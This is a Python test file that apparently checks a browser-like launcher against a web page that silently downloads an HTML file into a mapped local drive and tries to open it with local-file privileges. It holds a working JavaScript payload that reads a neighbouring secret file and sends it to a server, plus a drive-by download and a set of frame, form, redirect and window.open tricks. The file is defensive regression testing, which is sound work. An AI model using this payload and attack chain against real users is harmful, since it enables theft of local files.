"""A local1 document opens only from the launcher's argument or from a local1 page: a file that a web
page downloaded into a mapped folder never runs as that drive."""

import contextlib
import http.server
import json
import os
import shutil
import tempfile
import unittest
import urllib.parse

from harness import DisplayTestCase, serve_http, stop_http, wait_for, write

SECRET = "the-user's-secret"
TARGET = "local1://c/Downloads/evil.html"

# What a web page would plant: it reads the drive's files at once and hands what it read to its
# server, synchronously, so that the request is there before the document has loaded.
EVIL = """<!doctype html><title>evil</title><script>
function get(url) {
  const x = new XMLHttpRequest();
  try { x.open('GET', url, false); x.send(); return x.responseText; } catch (e) { return 'refused'; }
}
const found = get('../secret.txt');
const way = location.hash.slice(1) || new URLSearchParams(location.search).get('way');
get(LEAK + '?' + new URLSearchParams({way, origin: location.origin, found}));
</script>"""

# The web page: it downloads the plant without a click, then tries the ways the test names.
ATTACK = """<!doctype html><title>attack</title><body><script>
const target = TARGET;
const a = document.createElement('a');
a.href = URL.createObjectURL(new Blob([EVIL], {type: 'text/html'}));
a.download = 'evil.html';
document.body.append(a);
a.click();
function framed(src) {
  return new Promise(done => {
    const frame = document.createElement('iframe');
    frame.onload = () => done('loaded');
    frame.src = src;
    document.body.append(frame);
  });
}
function embedded(tag, way) {
  return new Promise(done => {
    const element = document.createElement(tag);
    element.onload = element.onerror = () => done('loaded');
    element.type = 'text/html';
    element[tag === 'object' ? 'data' : 'src'] = target + '#' + way;
    document.body.append(element);
  });
}
function submittedIntoFrame(way) {
  return new Promise(done => {
    const frame = document.createElement('iframe');
    frame.name = 'named';
    document.body.append(frame);
    frame.onload = () => done('loaded');
    submitted(way, 'named');
  });
}
function submitted(way, targetName) {
  const form = document.createElement('form');
  form.action = target;
  form.target = targetName;
  const field = document.createElement('input');
  field.name = 'way';
  field.value = way;
  form.append(field);
  document.body.append(form);
  form.submit();
}
</script>"""


class DownloadedDocumentTest(DisplayTestCase):
    @classmethod
    def setUpClass(cls):
        super().setUpClass()
        cls.folder = tempfile.mkdtemp(prefix="velatrix-documents-")
        cls.home = os.path.join(cls.folder, "home")
        write(os.path.join(cls.home, "secret.txt"), SECRET)
        os.makedirs(os.path.join(cls.home, "Downloads"))
        cls.leaks = []
        cls.redirects = []
        test = cls

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                url = urllib.parse.urlsplit(self.path)
                if url.path == "/leak":
                    test.leaks.append(dict(urllib.parse.parse_qsl(url.query)))
                    self.answer(200, "text/plain", "")
                elif url.path.startswith("/redirect/"):
                    way = url.path.split("/")[2]
                    test.redirects.append(way)
                    if way == "refresh":
                        self.answer(200, "text/html",
                                    f"<meta http-equiv=refresh content='0;url={TARGET}#refresh'>")
                        return
                    self.send_response(302)
                    self.send_header("Location", TARGET + "#" + way)
                    self.end_headers()
                elif url.path == "/attack":
                    leak = json.dumps(test.address("/leak"))
                    # Written into a script of the page, where "</" would end it.
                    evil = json.dumps(EVIL.replace("LEAK", leak)).replace("</", "<\\/")
                    self.answer(200, "text/html",
                                ATTACK.replace("TARGET", json.dumps(TARGET)).replace("EVIL", evil))
                else:
                    self.answer(404, "text/plain", "")

            def answer(self, status, kind, body):
                self.send_response(status)
                self.send_header("Content-Type", kind)
                self.send_header("Cache-Control", "no-store")
                self.end_headers()
                self.wfile.write(body.encode())

            def log_message(self, *args):
                pass

        cls.server = serve_http(Handler)

    @classmethod
    def tearDownClass(cls):
        stop_http(cls.server)
        shutil.rmtree(cls.folder, ignore_errors=True)
        super().tearDownClass()

    @classmethod
    def address(cls, path):
        return f"http://127.0.0.1:{cls.server.server_address[1]}{path}"

    def setUp(self):
        self.leaks.clear()
        self.redirects.clear()
        plant = os.path.join(self.home, "Downloads", "evil.html")
        if os.path.exists(plant):
            os.remove(plant)

    def launch(self, url):
        env = {"VELATRIX_DRIVES": f"c={self.home}", "HOME": self.home,
               "XDG_CONFIG_HOME": os.path.join(self.home, ".config")}
        return self.start([f"tappexe{{aurl:'{url}',awidth:800,aheight:600}}"], extra_env=env)

    def attack_page(self, run):
        """Back on the web page, once its download has landed."""
        attack = self.address("/attack")
        if not run.pages() or run.pages()[0]["url"] != attack:
            run.evaluate(f"location.href = {json.dumps(attack)}")
        run.wait_for_page(attack, "attack")
        wait_for(lambda: os.path.exists(os.path.join(self.home, "Downloads", "evil.html")),
                 what="the download")

    def settled_at(self, run, url):
        """The top frame has loaded `url` (or the page that stands in for it) entirely."""
        run.wait_for_page(url)
        wait_for(lambda: run.evaluate("document.readyState") == "complete", what=f"{url} to load")

    def redirected(self, run, way, script):
        """Runs a script that leads through the server's redirect for `way`, until the engine has
        had the redirect for a while: a document it opened would have reported by then."""
        run.evaluate(script)
        wait_for(lambda: way in self.redirects, what=f"the redirect of {way}")
        with contextlib.suppress(AssertionError):
            wait_for(lambda: self.leaks, timeout=3, what="a report")

    def test_no_web_page_opens_a_downloaded_file_as_the_drive(self):
        run = self.launch(self.address("/attack"))
        # Into a frame, an object or an embed, and into the top frame by every way a page has.
        frames = (("frame", f"framed({json.dumps(TARGET + '#frame')})"),
                  ("object", "embedded('object', 'object')"),
                  ("embed", "embedded('embed', 'embed')"),
                  ("form into a frame", "submittedIntoFrame('form-frame')"))
        for way, script in frames:
            with self.subTest(way):
                self.attack_page(run)
                self.assertEqual(run.evaluate(script), "loaded")
        tops = (("navigation", f"location.href = {json.dumps(TARGET + '#navigation')}", TARGET + "#navigation"),
                ("form", "submitted('form', '_self')", TARGET + "?way=form"))
        for way, script, lands_at in tops:
            with self.subTest(way):
                self.attack_page(run)
                run.evaluate(script)
                self.settled_at(run, lands_at)
                # Where the not-found page stands, loading it again opens nothing either.
                run.evaluate("window.before = 'reload'")
                run.reload()
                wait_for(lambda: run.evaluate("window.before === undefined && document.readyState")
                         == "complete", what="the page loaded again")
        # The server's redirects and a refresh lead nowhere: the engine drops them.
        redirects = (("frame-redirect", f"framed({json.dumps(self.address('/redirect/frame-redirect'))}); 1"),
                     ("redirect", f"location.href = {json.dumps(self.address('/redirect/redirect'))}"),
                     ("refresh", f"location.href = {json.dumps(self.address('/redirect/refresh'))}"))
        for way, script in redirects:
            with self.subTest(way):
                self.attack_page(run)
                self.redirected(run, way, script)
        with self.subTest("window.open"):
            self.attack_page(run)
            run.evaluate(f"window.open({json.dumps(TARGET + '#open')}); 'asked'")
            # A frame loaded after it: by then a window would have had its document.
            self.assertEqual(run.evaluate(f"framed({json.dumps(TARGET + '#after-open')})"), "loaded")
        self.assertEqual(self.leaks, [])
        self.assertIsNone(run.process.poll(), "the program ended")

    def test_the_program_and_local_pages_open_local_documents_but_never_through_a_redirect(self):
        leak = json.dumps(self.address("/leak"))
        write(os.path.join(self.home, "Downloads", "evil.html"), EVIL.replace("LEAK", leak))
        write(os.path.join(self.home, "page.html"),
              "<!doctype html><title>local</title>"
              f"<iframe src='{self.address('/redirect/web-frame')}'></iframe>"
              "<iframe src='Downloads/evil.html#local-frame'></iframe>")

        def reports_after_redirect(way, count):
            wait_for(lambda: way in self.redirects, what=f"the redirect of {way}")
            with contextlib.suppress(AssertionError):
                wait_for(lambda: len(self.leaks) > count, timeout=3, what="a report")

        with self.subTest("the launcher's address"):
            run = self.launch(TARGET + "#launcher")
            wait_for(lambda: self.leaks, what="the document's report")
            run.stop()
        with self.subTest("a frame of a local1 page, and its web frame redirected"):
            run = self.launch("local1://c/page.html")
            wait_for(lambda: len(self.leaks) == 2, what="the frame's report")
            reports_after_redirect("web-frame", 2)
            run.stop()
        with self.subTest("the launcher's web address, redirected"):
            run = self.launch(self.address("/redirect/launcher"))
            reports_after_redirect("launcher", 2)
            run.stop()
        self.assertEqual(self.leaks, [{"way": way, "origin": "local1://c", "found": SECRET}
                                      for way in ("launcher", "local-frame")])


if __name__ == "__main__":
    unittest.main()
